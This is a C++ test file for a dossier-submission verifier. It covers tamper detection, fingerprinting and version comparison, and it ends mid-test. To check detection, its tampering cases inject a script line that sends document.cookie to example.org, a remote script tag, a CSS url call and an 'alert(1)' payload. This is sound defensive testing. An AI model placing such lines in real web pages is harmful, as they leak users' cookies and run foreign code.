// The receiver's side of a submission: the check trusts only what the program ships
// (its schema and viewer files), the fingerprint proves that every byte arrived as sent,
// --compare tells what changed from one version to the next, and a fresh conversion
// draws no warning.

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <functional>
#include <set>

#include "uDorviVerifier.h"
#include "uJson.h"
#include "uSubmissionCompare.h"
#include "uSubmissionFingerprint.h"
#include "uSubmissionFiles.h"
#include "uTestProgram.h"
#include "uVerifyTestSupport.h"
#include "uViewerReleases.h"

namespace fs = std::filesystem;

namespace {

// The only version folder below Destination.
std::string VersionFolderBelow(const std::string& Destination) {
  std::string version;
  for (const auto& e : fs::recursive_directory_iterator(Destination))
    if (e.path().filename() == "dorvi.xml") version = e.path().parent_path().string() + "/";
  return version;
}

// Removes the element with the id Id (a line of its own, or the lines up to its end tag).
void RemoveElement(std::string& Xml, const std::string& Id) {
  const size_t at = Xml.find(" id=\"" + Id + "\"");
  ASSERT_NE(at, std::string::npos) << Id;
  const size_t start = Xml.rfind('\n', at) + 1;
  size_t end = Xml.find('\n', at) + 1;
  if (Xml[Xml.find('>', at) - 1] != '/') {
    const std::string name = Xml.substr(Xml.find('<', start) + 1, Xml.find(' ', Xml.find('<', start)) - Xml.find('<', start) - 1);
    end = Xml.find('\n', Xml.find("</" + name + ">", at)) + 1;
  }
  Xml.erase(start, end - start);
}

void ReplaceAll(std::string& Text, const std::string& From, const std::string& To) {
  for (size_t at = 0; (at = Text.find(From, at)) != std::string::npos; at += To.size()) Text.replace(at, From.size(), To);
}

// The toc number of the entry that holds the reference to the document Id.
std::string TocNumberOf(const std::vector<TXmlElement>& Elements, const std::string& Id) {
  std::vector<const TXmlElement*> open;
  for (const TXmlElement& e : Elements) {
    open.resize(static_cast<size_t>(e.Depth));
    open.push_back(&e);
    if (e.Name != "document-ref" || !e.Attributes.count("docId") || e.Attributes.at("docId") != Id) continue;
    for (size_t d = open.size() - 1; d-- > 0;)
      if (open[d]->Name == "toc-entry" && open[d]->Attributes.count("number")) return open[d]->Attributes.at("number");
  }
  return {};
}

std::string FingerprintLineOf(const std::string& Out) {
  const size_t at = Out.find("Fingerprint: ");
  return at == std::string::npos ? std::string() : Out.substr(at + 13, 64);
}

class ReceiverCheck : public testing::Test {
protected:
  static void SetUpTestSuite() {
    Work = new TTempFolder;
    Home = new TTestHome;
    // 50 documents: every 25th has a second toc entry naming its report ("see also"),
    // and two duplicates are merged, leaving their PDFs behind.
    TRunResult sample = RunProgram({ProgramPath("dorvi-sample"), "--pages", "120", "--documents", "50", "--links",
                                    "8", "--attachments", "4", "--files", "2", "--duplicates", "2", "--tiny-pages",
                                    Work->Path() + "sample"},
                                   *Home);
    ASSERT_EQ(sample.ExitStatus, 0) << sample.Err;
    Index = new std::string(IndexVolumeOf(sample));
    Converted = new TRunResult(
        RunProgram({ProgramPath("dorvi-convert"), "--verify", "--json", "-", *Index, Work->Path() + "out/"}, *Home));
    Version = new std::string(Work->Path() + "out/DS000001/01.00/");
  }
  static void TearDownTestSuite() {
    delete Converted;
    delete Version;
    delete Index;
    delete Home;
    delete Work;
  }
  void SetUp() override { ASSERT_EQ(Converted->ExitStatus, 0) << Converted->Out << Converted->Err; }

  // A copy of the dossier folder; returns the copy's version folder.
  std::string CopyOfSubmission() { return ::CopyOfSubmission(*Version, Copies.Path() + std::to_string(++CopyCount) + "/"); }
  static std::vector<TXmlElement> Elements() { return XmlElements(ReadFile(*Version + "dorvi.xml")); }

  static inline TTempFolder* Work;
  static inline TTestHome* Home;
  static inline std::string* Index;
  static inline TRunResult* Converted;
  static inline std::string* Version;
  TTempFolder Copies;
  int CopyCount = 0;
};

// What the converter must write is no finding: report data repeated for a second toc
// entry, the PDF a merged duplicate leaves behind (a note, not a warning).
TEST_F(ReceiverCheck, TheSampleWithRepeatedReportsAndMergedDuplicatesHasNoWarning) {
  const auto elements = Elements();
  std::map<std::string, int> reportIds;
  for (const TXmlElement& e : elements)
    if (e.Name == "report-data") ++reportIds[e.Attributes.at("id")];
  EXPECT_TRUE(std::any_of(reportIds.begin(), reportIds.end(), [](const auto& R) { return R.second > 1; }))
      << "the sample holds no repeated report data, so it shows nothing";
  const std::optional<TJson> json = ParseJson(Converted->Out.substr(Converted->Out.find("\n{") + 1));
  ASSERT_TRUE(json) << Converted->Out;
  EXPECT_EQ((*json)["verification"]["problems"].Number, 0);
  EXPECT_EQ((*json)["verification"]["warnings"].Number, 0);

  const TVerifyReport report = TDorviVerifier(ProgramOptions()).Execute(CopyOfSubmission());
  EXPECT_EQ(report.Problems() + report.Warnings(), 0) << Describe(report);
  EXPECT_EQ(report.Notes(), 2) << Describe(report);
  for (const TVerifyFinding& f : report.Findings)
    EXPECT_NE(f.Message.find("the PDF of a duplicate merged into document IDD"), std::string::npos) << f.Message;
  EXPECT_EQ(report.StrayFiles.size(), 2u);
}

// Every shape of sample the tests convert checks without problems and warnings, with
// the converter's own check and with dorvi-verify.
TEST_F(ReceiverCheck, FreshConversionsOfEachSampleShapeHaveNoWarnings) {
  const std::vector<std::pair<const char*, std::vector<std::string>>> shapes = {
      {"defaults", {}},
      {"three volumes", {"--volumes", "3"}},
      {"duplicates", {"--duplicates", "3"}},
      {"renditions and confidential attachments", {"--attachments", "6", "--renditions", "3", "--confidential", "2"}},
      {"confidential documents", {"--confidential-documents", "3"}},
      {"version 3 of a dossier", {"--dossier-version", "3"}},
      {"a deep table of contents and many links", {"--toc-depth", "5", "--links", "30"}},
  };
  for (const auto& [name, options] : shapes) {
    SCOPED_TRACE(name);
    TTempFolder folder;
    std::vector<std::string> args = {ProgramPath("dorvi-sample"), "--pages", "60", "--documents", "12", "--tiny-pages"};
    args.insert(args.end(), options.begin(), options.end());
    args.push_back(folder.Path() + "sample");
    const TRunResult sample = RunProgram(args, *Home);
    ASSERT_EQ(sample.ExitStatus, 0) << sample.Err;
    const TTestHome home;
    const TRunResult run =
        RunProgram({ProgramPath("dorvi-convert"), "--verify", IndexVolumeOf(sample), folder.Path() + "out"}, home);
    ASSERT_EQ(run.ExitStatus, 0) << run.Out << run.Err;
    EXPECT_NE(run.Out.find("\nVerified: 0 problems, 0 warnings"), std::string::npos) << run.Out;
    const TRunResult check = RunProgram({ProgramPath("dorvi-verify"), VersionFolderBelow(folder.Path() + "out")}, home);
    EXPECT_EQ(check.ExitStatus, 0) << check.Out;
    // Notes (the PDFs merged duplicates leave) may come first.
    const std::string summary = "\n" + check.Out;
    EXPECT_NE(summary.find("\n0 problems, 0 warnings"), std::string::npos) << check.Out;
    EXPECT_EQ(summary.find("\nwarning: "), std::string::npos) << check.Out;
  }
}

// A permissive schema, altered viewer files and an element the schema forbids: each is
// found, and nothing else.
TEST_F(ReceiverCheck, TamperedSubmissionsGiveTheirProblems) {
  const std::string documentId = [] {
    for (const TXmlElement& e : Elements())
      if (e.Name == "document") return e.Attributes.at("id");
    return std::string();
  }();
  const std::string permissive =
      "<?xml version=\"1.0\"?>\n<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">\n"
      "  <xs:element name=\"dorvi-xml\"><xs:complexType><xs:sequence>"
      "<xs:any processContents=\"skip\" minOccurs=\"0\" maxOccurs=\"unbounded\"/></xs:sequence>"
      "<xs:anyAttribute processContents=\"skip\"/></xs:complexType></xs:element>\n</xs:schema>\n";
  auto addForbiddenElement = [](const std::string& V) {
    EditXml(V, [](std::string& X) { X.insert(X.find("    <toc>"), "    <payload script=\"alert(1)\" />\n"); });
  };
  auto appendTo = [](const std::string& File, const std::string& Text) {
    return [File, Text](const std::string& V) { WriteFile(V + File, ReadFile(V + File) + Text); };
  };
  const std::string trust = " differs from the one of this program: open the submission's viewer only if you trust its sender";
  using P = TVerifySeverity;
  struct TExpect {
    P Severity;
    std::string File, Message;  // Message: a part of the message
  };
  struct TCase {
    const char* Name;
    std::function<void(const std::string&)> Damage;
    std::vector<TExpect> Expected;
  } cases[] = {
      {"a permissive schema and an element the program's schema forbids",
       [&](const std::string& V) {
         WriteFile(V + "utils/dorvi-3-0.xsd", permissive);
         addForbiddenElement(V);
       },
       {{P::Problem, "utils/dorvi-3-0.xsd", "the schema of dorvi.xml differs from the one of this program; dorvi.xml is checked against the program's own"},
        {P::Problem, "dorvi.xml", "is not valid against the program's schema utils/dorvi-3-0.xsd: line "}}},
      {"an element the schema forbids", addForbiddenElement,
       {{P::Problem, "dorvi.xml", "is not valid against the program's schema utils/dorvi-3-0.xsd: line "}}},
      {"a changed viewer script", appendTo("utils/dorvi-viewer.js", "\nfetch('https://example.org/' + document.cookie);\n"),
       {{P::Problem, "utils/dorvi-viewer.js", "the viewer script" + trust}}},
      {"a changed style sheet", appendTo("utils/dorvi-viewer.css", "\nbody { background: url(https://example.org/); }\n"),
       {{P::Problem, "utils/dorvi-viewer.css", "the viewer's style sheet" + trust}}},
      {"a changed XSL stylesheet", appendTo("utils/dorvi-3-0.xsl", "\n<!-- changed -->\n"),
       {{P::Problem, "utils/dorvi-3-0.xsl", "the stylesheet that shows dorvi.xml" + trust}}},
      {"a changed viewer page",
       [](const std::string& V) {
         std::string page = ReadFile(V + "index.html");
         page.insert(page.find("</head>"), "<script src=\"https://example.org/x.js\"></script>\n");
         WriteFile(V + "index.html", page);
       },
       {{P::Problem, "index.html", "the viewer page" + trust}}},
      {"dorvi.xml naming a stylesheet of its own",
       [](const std::string& V) {
         WriteFile(V + "utils/show.xsl", "<xsl:stylesheet/>");
         EditXml(V, [](std::string& X) { ReplaceAll(X, "href=\"utils/dorvi-3-0.xsl\"", "href=\"utils/show.xsl\""); });
       },
       {{P::Problem, "dorvi.xml", "names the stylesheet 'utils/show.xsl', not the program's utils/dorvi-3-0.xsl: a browser that opens dorvi.xml would run it"},
        {P::Warning, "utils/show.xsl", "is not referenced by dorvi.xml"}}},
      {"a schema that refuses what the program writes, with dorvi.xml as written",
       [&](const std::string& V) { WriteFile(V + "utils/dorvi-3-0.xsd", "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"/>\n"); },
       {{P::Problem, "utils/dorvi-3-0.xsd", "the schema of dorvi.xml differs from the one of this program"}}},
  };
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.Name);
    const std::string version = CopyOfSubmission();
    c.Damage(version);
    const TVerifyReport report = TDorviVerifier(ProgramOptions()).Execute(version);
    EXPECT_EQ(report.Status(), VerifyProblems) << Describe(report);
    std::vector<bool> found(c.Expected.size());
    for (const TVerifyFinding& f : report.Findings) {
      if (f.Severity == P::Note) continue;  // the merged duplicates' PDFs
      bool expected = false;
      for (size_t i = 0; i < c.Expected.size(); ++i)
        if (f.Severity == c.Expected[i].Severity && f.File == c.Expected[i].File &&
            f.Message.find(c.Expected[i].Message) != std::string::npos)
          expected = found[i] = true;
      EXPECT_TRUE(expected) << "unexpected: " << FindingLine(f);
    }
    for (size_t i = 0; i < c.Expected.size(); ++i) EXPECT_TRUE(found[i]) << c.Expected[i].Message << "\n" << Describe(report);
  }
}

// The bytes of a viewer file of an earlier release, read from the repository's history
// by the commit the release table names; empty when there is no history to read.
std::string EarlierReleaseBytes(const TViewerReleaseFile& File) {
  const std::string release = File.Release;
  const std::string commit = release.substr(release.rfind('(') + 1, release.size() - release.rfind('(') - 2);
  TTestHome home;
  const TRunResult r = RunProgram({"/usr/bin/git", "-C", DORVI_SOURCE_DIR, "show", commit + ":data/" + File.Path}, home);
  return r.ExitStatus == 0 ? r.Out : std::string();
}

// A submission made by an earlier release has that release's viewer files: each is a
// note naming the release, not a problem.
TEST_F(ReceiverCheck, AnEarlierReleasesViewerFilesAreNotes) {
  if (!fs::exists(fs::path(DORVI_SOURCE_DIR) / ".git")) GTEST_SKIP() << "no history of the viewer files here";
  const std::string version = CopyOfSubmission();
  std::map<std::string, std::string> written;  // path -> release
  for (const TViewerReleaseFile& file : ViewerReleaseFiles) {
    if (written.count(file.Path) || Sha256Hex(ReadFile(ProgramPath("data") + "/" + file.Path)) == file.Sha256) continue;
    const std::string bytes = EarlierReleaseBytes(file);
    ASSERT_EQ(Sha256Hex(bytes), file.Sha256) << file.Release << " " << file.Path;
    WriteFile(version + file.Path, bytes);
    written[file.Path] = file.Release;
  }
  ASSERT_FALSE(written.empty());
  const TVerifyReport report = TDorviVerifier(ProgramOptions()).Execute(version);
  EXPECT_EQ(report.Status(), VerifyPassed) << Describe(report);
  EXPECT_EQ(report.Warnings(), 0) << Describe(report);
  for (const auto& [path, release] : written) {
    const bool noted = std::any_of(report.Findings.begin(), report.Findings.end(), [&](const TVerifyFinding& F) {
      return F.Severity == TVerifySeverity::Note && F.File == path &&
             F.Message.find("of an earlier release of this program, " + release) != std::string::npos;
    });
    EXPECT_TRUE(noted) << path << "\n" << Describe(report);
  }
}

// The release table is what the script makes from the history it names.
TEST(ViewerReleaseTable, IsMadeFromTheHistory) {
  const std::string source = DORVI_SOURCE_DIR;
  if (!fs::exists(source + "/.git")) GTEST_SKIP() << "no history of the viewer files here";
  const std::string table = ReadFile(source + "/verify/uViewerReleases.cpp");
  const std::string marker = "up to ";
  const size_t at = table.find(marker);
  ASSERT_NE(at, std::string::npos);
  const std::string revision = table.substr(at + marker.size(), table.find(';', at) - at - marker.size());
  TTempFolder folder;
  TTestHome home;
  const TRunResult r = RunProgram({"/bin/bash", source + "/tools/viewer-releases.sh", revision, folder.Path() + "table.cpp"}, home);
  ASSERT_EQ(r.ExitStatus, 0) << r.Err;
  EXPECT_EQ(ReadFile(folder.Path() + "table.cpp"), table);
  // Every entry names a release, a viewer file and a digest.
  for (const TViewerReleaseFile& file : ViewerReleaseFiles) {
    EXPECT_TRUE(IsFingerprintText(file.Sha256)) << file.Sha256;
    EXPECT_TRUE(std::string(file.Path) == "index.html" || std::string(file.Path).rfind("utils/", 0) == 0) << file.Path;
  }
}

// --data names the data folder to check against: a submission made with another data
// folder passes against that one and fails against the program's own.
TEST_F(ReceiverCheck, AnotherDataFolderIsCheckedAgainstWhenNamed) {
  const std::string data = Copies.Path() + "data/";
  fs::copy(ProgramPath("data"), data, fs::copy_options::recursive);
  WriteFile(data + "utils/dorvi-viewer.js", ReadFile(data + "utils/dorvi-viewer.js") + "\n// site build\n");
  const std::string version = CopyOfSubmission();
  fs::copy_file(data + "utils/dorvi-viewer.js", version + "utils/dorvi-viewer.js", fs::copy_options::overwrite_existing);
  const std::string program = ProgramPath("dorvi-verify");
  TRunResult r = RunProgram({program, "--data", data, version}, *Home);
  EXPECT_EQ(r.ExitStatus, 0) << r.Out;
  r = RunProgram({program, version}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_NE(r.Out.find("problem: utils/dorvi-viewer.js: the viewer script differs from the one of this program"), std::string::npos)
      << r.Out;
  fs::remove(data + "utils/dorvi-viewer.css");
  r = RunProgram({program, "--data", data, version}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_NE(r.Out.find("problem: " + data + "utils/dorvi-viewer.css: is missing from the program's data folder; the "
                       "submission's utils/dorvi-viewer.css cannot be compared with it\n"),
            std::string::npos)
      << r.Out;
  r = RunProgram({program, "--data", Copies.Path() + "none", version}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_NE(r.Out.find("the program's data folder '" + Copies.Path() + "none/' does not exist"), std::string::npos) << r.Out;
}

// One submission has one fingerprint: in two conversions of one dossier, in a copy, from
// the converter and from the checker, and from the standard tools.
TEST_F(ReceiverCheck, TheFingerprintIsOneValueForOneSubmission) {
  const std::optional<TJson> json = ParseJson(Converted->Out.substr(Converted->Out.find("\n{") + 1));
  ASSERT_TRUE(json);
  const std::string fromConverter = (*json)["fingerprint"].String;
  ASSERT_TRUE(IsFingerprintText(fromConverter)) << Converted->Out;
  EXPECT_EQ(FingerprintLineOf(Converted->Err + Converted->Out), fromConverter);

  const TTestHome home;
  const TRunResult again = RunProgram({ProgramPath("dorvi-convert"), *Index, Copies.Path() + "again"}, home);
  ASSERT_EQ(again.ExitStatus, 0) << again.Err;
  EXPECT_EQ(FingerprintLineOf(again.Out), fromConverter) << again.Out;

  const std::string copy = CopyOfSubmission();
  const TRunResult check = RunProgram({ProgramPath("dorvi-verify"), copy}, *Home);
  EXPECT_EQ(FingerprintLineOf(check.Out), fromConverter) << check.Out;
  EXPECT_EQ(SubmissionFingerprint(copy).Hex, fromConverter);

  // The documented way without this program: sha256sum over the sorted file list.
  const TRunResult tools = RunProgram(
      {"/bin/bash", "-c",
       "cd \"$1\" && find . -type f -printf '%P\\0' | LC_ALL=C sort -z | xargs -0 sha256sum | sha256sum", "-", copy},
      home);
  EXPECT_EQ(tools.Out.substr(0, 64), fromConverter) << tools.Out << tools.Err;
}

// Names with a backslash, a line end, spaces or bytes above 127 are listed as sha256sum
// lists them, and sorted by their bytes, so that the standard tools still give the value.
TEST(SubmissionFingerprint, ListsOddNamesAsSha256sumDoes) {
  TTempFolder folder;
  const std::string root = folder.Path() + "v/";
  for (const char* name : {"a\\b", "c\nd", "B file", "\xC3\xA4.txt", "sub/z", "sub/deeper/y", "Z"})
    WriteFile(root + name, std::string("bytes of ") + name);
  const TSubmissionFingerprint fingerprint = SubmissionFingerprint(root);
  ASSERT_EQ(fingerprint.Error, "");
  EXPECT_EQ(fingerprint.Files, 7);
  TTestHome home;
  const TRunResult tools = RunProgram(
      {"/bin/bash", "-c", "cd \"$1\" && find . -type f -printf '%P\\0' | LC_ALL=C sort -z | xargs -0 sha256sum", "-", root},
      home);
  EXPECT_EQ(fingerprint.List, tools.Out) << tools.Err;
  EXPECT_EQ(fingerprint.Hex, Sha256Hex(tools.Out));
}

// Any byte, name or file changes the fingerprint; what cannot be sealed gives none.
TEST_F(ReceiverCheck, TheFingerprintChangesWithAnyByte) {
  const std::string original = SubmissionFingerprint(*Version).Hex;
  const std::string pdf = [] {
    for (const TXmlElement& e : Elements())
      if (e.Name == "document") return e.Attributes.at("xlink:href").substr(9);
    return std::string();
  }();
  struct TCase {
    const char* Name;
    std::function<void(const std::string&)> Change;
  } cases[] = {
      {"one bit of a document", [&](const std::string& V) {
         std::string bytes = ReadFile(V + pdf);
         bytes[bytes.size() / 2] ^= 0x01;
         WriteFile(V + pdf, bytes);
       }},
      {"one byte more in dorvi.xml", [](const std::string& V) { WriteFile(V + "dorvi.xml", ReadFile(V + "dorvi.xml") + "\n"); }},
      {"a renamed file", [](const std::string& V) { fs::rename(V + "utils/dorvi-viewer.css", V + "utils/dorvi-viewer.CSS"); }},
      {"an empty file added", [](const std::string& V) { WriteFile(V + "standard/empty", ""); }},
      {"a file removed", [](const std::string& V) { fs::remove(V + "utils/dorvi-3-0.xsl"); }},
      {"a file moved to another folder", [&](const std::string& V) { fs::rename(V + pdf, V + "standard/" + fs::path(pdf).filename().string()); }},
  };
  std::set<std::string> seen{original};
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.Name);
    const std::string version = CopyOfSubmission();
    c.Change(version);
    const TSubmissionFingerprint changed = SubmissionFingerprint(version, 2);
    EXPECT_TRUE(changed.Error.empty()) << changed.Error;
    EXPECT_TRUE(seen.insert(changed.Hex).second) << changed.Hex;
  }
  const std::string linked = CopyOfSubmission();
  fs::create_symlink("/etc/hostname", linked + "standard/link");
  const TSubmissionFingerprint none = SubmissionFingerprint(linked);
  EXPECT_EQ(none.Hex, "");
  EXPECT_EQ(none.Error, "'standard/link' is a symbolic link");
}

// --fingerprint passes only the submission that has it, and the check writes nothing
// into the submission.
TEST_F(ReceiverCheck, FingerprintOptionPassesOnlyTheSubmissionThatHasIt) {
  const std::string version = CopyOfSubmission();
  const std::string fingerprint = SubmissionFingerprint(version).Hex;
  const auto before = TreeContents(version);
  const std::string program = ProgramPath("dorvi-verify");
  std::string upper = fingerprint;
  std::transform(upper.begin(), upper.end(), upper.begin(), ::toupper);
  TRunResult r = RunProgram({program, "--fingerprint", upper, version}, *Home);
  EXPECT_EQ(r.ExitStatus, 0) << r.Out;
  EXPECT_NE(r.Out.find("\nFingerprint: " + fingerprint + "\n"), std::string::npos) << r.Out;
  EXPECT_EQ(TreeContents(version), before);

  std::string other = fingerprint;
  other[10] = other[10] == '0' ? '1' : '0';
  r = RunProgram({program, "--json", "-", "--fingerprint", other, version}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_NE(r.Err.find("problem: fingerprint: " + fingerprint + " differs from the one given, " + other +
                       ": the submission is not the one that fingerprint was made of\n"),
            std::string::npos)
      << r.Err;
  const std::optional<TJson> json = ParseJson(r.Out);
  ASSERT_TRUE(json) << r.Out;
  EXPECT_EQ((*json)["fingerprint"].String, fingerprint);

  for (const std::string& bad : {fingerprint.substr(1), fingerprint.substr(1) + "g", std::string()}) {
    r = RunProgram({program, "--fingerprint", bad, version}, *Home);
    EXPECT_EQ(r.ExitStatus, 2) << bad;
    EXPECT_EQ(r.Err, "dorvi-verify: option --fingerprint needs 64 hexadecimal digits\nTry 'dorvi-verify --help'.\n");
  }
}

// --compare on a copy whose dorvi.xml was edited as a new version would change it: a
// document added, one removed, one with new content, one moved to another id, an
// attachment dropped, an additional file described anew and a company renamed.
TEST_F(ReceiverCheck, CompareNamesEveryChangeWithItsTitleAndPlace) {
  const auto elements = Elements();
  std::vector<TXmlElement> plain;  // documents without report data or attachments
  TXmlElement changed, attachment, additional, company;
  for (size_t i = 0; i < elements.size(); ++i) {
    const TXmlElement& e = elements[i];
    const bool alone = i + 1 == elements.size() || elements[i + 1].Depth <= e.Depth;
    if (e.Name == "document" && changed.Name.empty()) {
      changed = e;
      continue;
    }
    if (e.Name == "document" && alone) plain.push_back(e);
    if (e.Name == "attachment" && attachment.Name.empty()) attachment = e;
    if (e.Name == "additional-file" && additional.Name.empty()) additional = e;
    if (e.Name == "company" && company.Name.empty()) company = e;
  }
  ASSERT_GE(plain.size(), 2u);
  const TXmlElement removed = plain[0], moved = plain[1];
  const std::string oldVersion = CopyOfSubmission(), newVersion = CopyOfSubmission();
  const std::string movedTo = "IDD09999";
  EditXml(newVersion, [&](std::string& X) {
    SetAttributeOf(X, changed.Attributes.at("id"), "checksum", std::string(32, 'a'));
    RemoveElement(X, removed.Attributes.at("id"));
    ReplaceAll(X, "\"" + moved.Attributes.at("id") + "\"", "\"" + movedTo + "\"");
    X.insert(X.find("    </document-list>"),
             "      <document id=\"IDD09998\" title=\"New study\" xlink:href=\"../01.00/standard/documents/000/x.pdf\" "
             "confidential=\"false\" addedVersion=\"02.00\" operation=\"new\" checksum=\"" + std::string(32, 'b') + "\" />\n");
    RemoveElement(X, attachment.Attributes.at("id"));
    SetAttributeOf(X, additional.Attributes.at("id"), "comment", "Described anew");
    SetAttributeOf(X, company.Attributes.at("id"), "name", "Renamed Ltd.");
  });

  TRunResult r = RunProgram({ProgramPath("dorvi-verify"), "--compare", oldVersion, newVersion}, *Home);
  EXPECT_EQ(r.ExitStatus, 1) << r.Out << r.Err;
  auto title = [](const TXmlElement& E, const char* Key = "title") { return "\"" + E.Attributes.at(Key) + "\""; };
  const int documents = static_cast<int>(std::count_if(elements.begin(), elements.end(), [](const TXmlElement& E) { return E.Name == "document"; }));
  const int attachments = static_cast<int>(std::count_if(elements.begin(), elements.end(), [](const TXmlElement& E) { return E.Name == "attachment"; }));
  const int files = static_cast<int>(std::count_if(elements.begin(), elements.end(), [](const TXmlElement& E) { return E.Name == "additional-file"; }));
  const std::string expected =
      "document changed " + changed.Attributes.at("id") + " " + title(changed) + " (toc " +
      TocNumberOf(elements, changed.Attributes.at("id")) + "): content\n" +
      "document moved " + moved.Attributes.at("id") + " -> " + movedTo + " " + title(moved) + " (toc " +
      TocNumberOf(elements, moved.Attributes.at("id")) + "): id\n" +
      "document added IDD09998 \"New study\"\n" +
      "document removed " + removed.Attributes.at("id") + " " + title(removed) + " (toc " +
      TocNumberOf(elements, removed.Attributes.at("id")) + ")\n" +
      "attachment removed " + attachment.Attributes.at("id") + " " + title(attachment) + " (document " +
      [&] {
        // The document the attachment belongs to: the last document before it.
        std::string owner;
        for (const TXmlElement& e : elements) {
          if (e.Name == "document") owner = e.Attributes.at("id");
          if (&e == &elements.back() || e.Attributes == attachment.Attributes) break;
        }
        return owner;
      }() + ")\n" +
      "additional file changed " + additional.Attributes.at("id") + " " + title(additional, "comment") +
      " -> \"Described anew\" (" + additional.Attributes.at("xlink:href").substr(9) + "): title\n" +
      "header: company " + company.Attributes.at("id") + " changed name: " + title(company, "name") + " -> \"Renamed Ltd.\"\n" +
      "Documents: 1 added, 1 removed, 1 changed, 1 moved, " + std::to_string(documents - 3) + " unchanged; " +
      "attachments: 0 added, 1 removed, 0 changed, 0 moved, " + std::to_string(attachments - 1) + " unchanged; " +
      "additional files: 0 added, 0 removed, 1 changed, 0 moved, " + std::to_string(files - 1) + " unchanged; " +
      "header and master data: 1 change\n";
  EXPECT_EQ(r.Out, expected);

  r = RunProgram({ProgramPath("dorvi-verify"), "--compare", "--json", "-", oldVersion, newVersion}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_EQ(r.Err, expected);
  const std::optional<TJson> json = ParseJson(r.Out);
  ASSERT_TRUE(json) << r.Out;
  EXPECT_TRUE((*json)["changed"].Bool);
  EXPECT_EQ((*json)["documents"].Array.size(), static_cast<size_t>(documents + 1));
  const TJson* movedEntry = nullptr;
  for (const TJson& e : (*json)["documents"].Array)
    if (e["change"].String == "moved") movedEntry = &e;
  ASSERT_NE(movedEntry, nullptr);
  EXPECT_EQ((*movedEntry)["old_id"].String, moved.Attributes.at("id"));
  EXPECT_EQ((*movedEntry)["id"].String, movedTo);
  EXPECT_EQ((*json)["header"].Array.at(0)["new"].String, "Renamed Ltd.");
  // The help names every key of the comparison, of its entries and of its header changes.
  const std::string help = RunProgram({ProgramPath("dorvi-verify"), "--help"}, *Home).Out;
  for (const TJson* object : {&*json, movedEntry, &(*json)["header"].Array.at(0)})
    for (const auto& [key, value] : object->Object) EXPECT_NE(help.find(key), std::string::npos) << key;

  const std::string twoVersions = fs::path(oldVersion).parent_path().parent_path().string() + "/";
  fs::copy(twoVersions + "01.00", twoVersions + "02.00", fs::copy_options::recursive);
  // Against itself, nothing changed.
  r = RunProgram({ProgramPath("dorvi-verify"), "--compare", oldVersion, oldVersion + "index.html"}, *Home);
  EXPECT_EQ(r.ExitStatus, 0) << r.Out;
  EXPECT_EQ(r.Out, "Documents: 0 added, 0 removed, 0 changed, 0 moved, " + std::to_string(documents) +
                       " unchanged; attachments: 0 added, 0 removed, 0 changed, 0 moved, " + std::to_string(attachments) +
                       " unchanged; additional files: 0 added, 0 removed, 0 changed, 0 moved, " + std::to_string(files) +
                       " unchanged; header and master data: 0 changes\n");
  // -q: nothing when nothing changed, every change otherwise.
  r = RunProgram({ProgramPath("dorvi-verify"), "--compare", "-q", oldVersion, oldVersion}, *Home);
  EXPECT_EQ(r.ExitStatus, 0);
  EXPECT_EQ(r.Out, "");
  r = RunProgram({ProgramPath("dorvi-verify"), "--compare", "-q", oldVersion, newVersion}, *Home);
  EXPECT_EQ(r.ExitStatus, 1);
  EXPECT_EQ(r.Out, expected);
  struct {
    std::vector<std::string> Args;
    std::string Err;
  } usage[] = {
      {{"--compare", oldVersion}, "dorvi-verify: --compare needs two submissions, OLD and NEW\nTry 'dorvi-verify --help'.\n"},
      {{"--compare", oldVersion, twoVersions},
       "dorvi-verify: '" + twoVersions + "' is not a submission: it holds no dorvi.xml; it holds 2 submissions: '" +
           twoVersions + "01.00/', '" + twoVersions + "02.00/'\n"},
  };
  for (const auto& u : usage) {
    std::vector<std::string> args = {ProgramPath("dorvi-verify")};
    args.insert(args.end(), u.Args.begin(), u.Args.end());
    r = RunProgram(args, *Home);
    EXPECT_EQ(r.ExitStatus, 2);
    EXPECT_EQ(r.Err, u.Err);
  }
}

// Two versions of a generated dossier: the pages stay, the version, dates, titles and
// report data change. Two conversions of one version: nothing changed.
TEST_F(ReceiverCheck, CompareTwoVersionsOfAGeneratedDossier) {
  const std::string base = Copies.Path();
  const std::vector<std::string> sample = {ProgramPath("dorvi-sample"), "--pages", "40", "--documents", "6",
                                           "--attachments", "2", "--tiny-pages"};
  std::string versions[3];
  for (int v = 0; v < 3; ++v) {
    std::vector<std::string> args = sample;
    if (v == 2) args.insert(args.end(), {"--dossier-version", "2"});
    args.push_back(base + "dossier" + std::to_string(v));
    const TRunResult made = RunProgram(args, *Home);
    ASSERT_EQ(made.ExitStatus, 0) << made.Err;
    const TTestHome home;
    const TRunResult run = RunProgram({ProgramPath("dorvi-convert"), IndexVolumeOf(made), base + "out" + std::to_string(v)}, home);
    ASSERT_EQ(run.ExitStatus, 0) << run.Err;
    versions[v] = VersionFolderBelow(base + "out" + std::to_string(v));
  }
  TRunResult r = RunProgram({ProgramPath("dorvi-verify"), "--compare", versions[0], versions[1]}, *Home);
  EXPECT_EQ(r.ExitStatus, 0) << r.Out;

  r = RunProgram({ProgramPath("dorvi-verify"), "--compare", "--json", "-", versions[0], versions[2]}, *Home);
  EXPECT_EQ(r.ExitStatus, 1) << r.Err;
  const std::optional<TJson> json = ParseJson(r.Out);
  ASSERT_TRUE(json) << r.Out;
  EXPECT_EQ((*json)["status"].Number, 1);
  bool versionChanged = false;
  for (const TJson& h : (*json)["header"].Array)
    if (h["element"].String == "version" && h["attribute"].String == "version")
      versionChanged = h["old"].String == "01.00" && h["new"].String == "02.00";
  EXPECT_TRUE(versionChanged) << r.Out;
  EXPECT_NE(r.Err.find("header: version changed version: \"01.00\" -> \"02.00\"\n"), std::string::npos) << r.Err;
  ASSERT_EQ((*json)["documents"].Array.size(), 6u);
  for (const TJson& d : (*json)["documents"].Array) {
    // The same pages under the same ids: no document is added or removed, and none is new
    // in content but by its title (which its PDF names in its document information).
    EXPECT_TRUE(d["change"].String == "changed" || d["change"].String == "unchanged") << d["change"].String;
